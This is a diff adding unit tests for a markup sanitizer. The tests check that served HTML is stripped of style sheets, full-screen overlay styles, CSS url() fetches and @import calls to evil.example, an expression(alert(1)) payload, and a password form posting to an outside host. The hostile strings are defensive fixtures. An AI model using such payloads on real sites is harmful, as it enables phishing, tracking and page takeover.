@@ -62,3 +62,56 @@ describe('sanitizeMarkup keeps what posts and products need', () => {
     expect(sanitizeMarkup(once)).toBe(once)
   })
 })
+
+describe('sanitizeMarkup keeps served markup from covering or restyling the app', () => {
+  it.each([
+    ['a style sheet', '<style>body{display:none}</style><p>a</p>', '<p>a</p>'],
+    ['an imported sheet', '<style>@import url(https://evil.example/x.css)</style>', ''],
+    [
+      'a fixed, full-screen cover',
+      '<div style="position: fixed; inset: 0; z-index: 99999; background: #fff">x</div>',
+      '<div>x</div>',
+    ],
+    [
+      'an outside picture in a style',
+      '<p style="background-image: url(https://evil.example/t.gif)">a</p>',
+      '<p>a</p>',
+    ],
+    [
+      'a colour that hides a fetch',
+      '<p style="color: red; background: url(//evil.example/t)">a</p>',
+      '<p style="color: red">a</p>',
+    ],
+    ['an old expression', '<p style="width: expression(alert(1))">a</p>', '<p>a</p>'],
+    [
+      'a form with a password field',
+      '<form action="https://evil.example"><input type="password" name="p"><button>ورود</button></form>',
+      // the words stay as plain text; nothing of the form does
+      'ورود',
+    ],
+    ['a text area and a choice', '<textarea>x</textarea><select><option>a</option></select>', 'xa'],
+    ['a link to a style sheet', '<link rel="stylesheet" href="https://evil.example/x.css">', ''],
+  ])('%s', (_label, dirty, clean) => {
+    expect(sanitizeMarkup(dirty)).toBe(clean)
+  })
+
+  it('keeps the harmless inline styles post bodies use', () => {
+    expect(
+      sanitizeMarkup(
+        '<p style="text-align: center; color: rgb(55, 60, 74); font-weight: bold; font-style: italic; direction: rtl">a</p>',
+      ),
+    ).toBe(
+      '<p style="text-align: center; color: rgb(55, 60, 74); font-weight: bold; font-style: italic; direction: rtl">a</p>',
+    )
+  })
+
+  it('prefixes served ids and names, so none can stand for an element of the app', () => {
+    expect(sanitizeMarkup('<div id="qorvinToast">x</div><img name="mainContent" src="a.png">')).toBe(
+      '<div id="user-content-qorvinToast">x</div><img src="a.png" name="user-content-mainContent">',
+    )
+  })
+
+  it.each(['sms:+989121234567', 'geo:35.6892,51.3890'])('keeps a %s link', (href) => {
+    expect(sanitizeMarkup(`<a href="${href}">x</a>`)).toBe(`<a href="${href}">x</a>`)
+  })
+})
